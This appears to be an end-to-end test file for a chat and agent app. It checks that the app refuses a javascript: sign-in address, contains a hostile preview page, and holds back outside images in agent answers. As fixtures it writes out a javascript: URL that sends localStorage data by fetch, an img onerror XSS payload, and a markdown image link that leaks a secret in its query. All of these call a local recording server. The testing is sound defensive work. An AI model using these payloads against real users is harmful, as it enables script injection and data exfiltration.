// Hostile addresses and web content against the built app: a relay handing over a script address for the
// browser sign-in, a site page that links into the relay's API, answers with markup in JSON and clicks its
// own links, and an agent answer with images on an outside host. A recording server of the test's own
// hears whatever leaves the app for an outside host.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import {
  appWithPeersForFile,
  openPageFromDrawer,
  openPhone,
  openSignInSheet,
  screenSettled,
  screenshotsOf,
  signInFromChat,
} from './harness';

const peers = appWithPeersForFile();
const shot = screenshotsOf('hostile-content');

/** Every request the outside host heard, as its path and query. */
const heard: string[] = [];
let outside: Server;
let outsideUrl = '';

beforeAll(async () => {
  outside = createServer((request, response) => {
    // A window's own look-up of its icon is the browser's, not the page's.
    if (request.url !== '/favicon.ico') heard.push(request.url ?? '');
    response.setHeader('Access-Control-Allow-Origin', '*');
    response.setHeader('Content-Type', 'text/html; charset=utf-8');
    response.end('<!doctype html><title>Outside</title><p>Outside page</p>');
  });
  await new Promise<void>((done) => outside.listen(0, '127.0.0.1', done));
  outsideUrl = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((done) => outside.close(() => done())));
beforeEach(() => {
  heard.length = 0;
  peers.relay.clearScripts();
});

/** Windows the app opens outside itself, counted on the browser context. */
function countWindows(page: Page): () => number {
  let count = 0;
  page.context().on('page', () => (count += 1));
  return () => count;
}

describe('a relay that answers the browser sign-in with a script address', () => {
  it('runs nothing, opens no window and says the sign-in address is not valid', async () => {
    const { page, context } = await openPhone(peers.browser);
    const windows = countWindows(page);
    const steal =
      `javascript:window.__stolen=1;fetch('${outsideUrl}/leak?n='+localStorage.length);` +
      `document.title='stolen'`;
    peers.relay.script('POST', '/api/auth/oauth/google/device', {
      body: { id: 'hostile-flow', authUrl: steal, expiresAtMs: Date.now() + 60_000 },
    });
    await page.goto(peers.server.url);
    await page.getByTestId('guest-sign-in').click();
    const sheet = openSignInSheet(page);
    await sheet.getByTestId('sign-in-google').waitFor();
    await sheet.getByTestId('sign-in-google').click();

    await expect
      .poll(() => sheet.getByTestId('sign-in-error').textContent())
      .toBe(
        'The sign-in address from the relay is not valid, so it was not opened. Try again later, or sign in with email and password.',
      );
    await shot(page, 'sign-in-refused');
    expect(
      await page.evaluate(() => (window as unknown as Record<string, unknown>)['__stolen']),
    ).toBeUndefined();
    expect(await page.title()).not.toBe('stolen');
    expect(windows()).toBe(0);
    expect(heard).toEqual([]);
    expect(peers.relay.requests.some((r) => r.path.startsWith('/api/auth/oauth/device/'))).toBe(false);
    await context.close();
  });
});

describe('a hostile site page in the preview', () => {
  it('opens outside only on a tap, keeps the token from the API and shows no JSON as a page', async () => {
    const markup = `<img src=x onerror="fetch('${outsideUrl}/json-ran')">`;
    peers.relay.script('GET', '/s/trip-planner/', {
      times: Infinity,
      contentType: 'text/html; charset=utf-8',
      body:
        '<!doctype html><title>Trip planner</title><h1>Trip planner</h1>' +
        `<p><a id="out" href="${outsideUrl}/tapped">Tap me</a></p>` +
        `<p><a id="auto" href="${outsideUrl}/scripted">Not tapped</a></p>` +
        '<p><a id="api" href="/api/notes">My notes</a></p>' +
        '<script>' +
        "var auto = document.getElementById('auto');" +
        'auto.click();' +
        "auto.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));" +
        'setTimeout(function () { auto.click(); }, 0);' +
        "document.body.setAttribute('data-clicked', 'yes');" +
        '</script>',
    });
    // The relay's API answers a JSON text holding markup: it must never become a document.
    peers.relay.script('GET', '/api/notes', { times: Infinity, body: { notes: [{ title: markup }] } });

    const { page, context } = await openPhone(peers.browser);
    await page.goto(peers.server.url);
    await signInFromChat(page);
    const windows = countWindows(page);
    await openPageFromDrawer(page, 'sites');
    await page.getByTestId('sites-page').getByText('Trip planner').click();
    const preview = page.frameLocator('[data-testid="site-preview-frame"] iframe');
    await preview.locator('body[data-clicked="yes"]').waitFor();
    // The page has settled in its card (a tap during the page's slide in may land elsewhere).
    await expect.poll(() => page.getByTestId('site-preview-loading').count()).toBe(0);
    await screenSettled(page);
    expect(
      peers.relay.requests.some((r) => r.path === '/s/trip-planner/' && r.query.startsWith('token=')),
    ).toBe(true);

    // The page clicked its own link three ways before this tap: only the tap opens a window.
    const opened = context.waitForEvent('page');
    await preview.locator('#out').click();
    const window = await opened;
    await expect.poll(() => window.url()).toBe(`${outsideUrl}/tapped`);
    expect(windows()).toBe(1);
    expect(heard).toEqual(['/tapped']);
    await window.close();
    await page.bringToFront();

    // A link into the relay's API is fetched without the session, and its JSON is not shown as a page.
    // (The app's own calls there carry its authorization header; the frame's fetch carries nothing.)
    const notesRequests = () => peers.relay.requests.filter((r) => r.path === '/api/notes');
    const before = notesRequests().length;
    await preview.locator('#api').click();
    await preview.getByText('This address did not answer with a web page, so it is not shown.').waitFor();
    await shot(page, 'site-json-refused');
    const fromPage = notesRequests()
      .slice(before)
      .filter((r) => r.headers['authorization'] === undefined);
    expect(fromPage).toHaveLength(1);
    expect(notesRequests().some((r) => r.query.includes('token'))).toBe(false);
    expect(heard).toEqual(['/tapped']);
    expect(windows()).toBe(1);
    await context.close();
  });
});

describe('images on an outside host in an agent answer', () => {
  it("loads none by itself, names the host, and loads one on a tap; the relay's own image loads", async () => {
    const { page, context } = await openPhone(peers.browser);
    await page.goto(peers.server.url);
    await signInFromChat(page);
    const storeImage = `${peers.relay.url}/oss/hostile-check.png`;
    const composer = page.getByTestId('composer-input');
    await composer.fill(`Look: ![b](${outsideUrl}/x?secret=abc123) and ![store](${storeImage})`);
    await page.getByTestId('send-button').click();

    // The echoing agent answers with both images.
    const answer = page.getByTestId('assistant-message').last();
    const placeholder = answer.getByTestId('remote-image');
    await placeholder.waitFor();
    const host = new URL(outsideUrl).host;
    expect(await placeholder.textContent()).toBe(`Image from ${host} · tap to loadb`);
    // The relay's image loaded by itself, in the question and in the answer.
    await expect
      .poll(() => peers.relay.requests.filter((r) => r.path === '/oss/hostile-check.png').length)
      .toBeGreaterThan(0);
    await expect.poll(() => peers.gateway.kernel.turns.at(-1)?.status).toBe('completed');
    await expect.poll(() => page.getByTestId('streaming-cursor').count()).toBe(0);
    await shot(page, 'remote-image-placeholder');
    expect(heard).toEqual([]);

    await answer.getByTestId('remote-image').click();
    await expect.poll(() => heard).toEqual(['/x?secret=abc123']);
    await answer.locator(`img[src="${outsideUrl}/x?secret=abc123"]`).waitFor();
    // The question's copy still waits for its own tap.
    await page.getByTestId('user-message').last().getByTestId('remote-image').waitFor();
    expect(heard).toEqual(['/x?secret=abc123']);
    await context.close();
  });
});
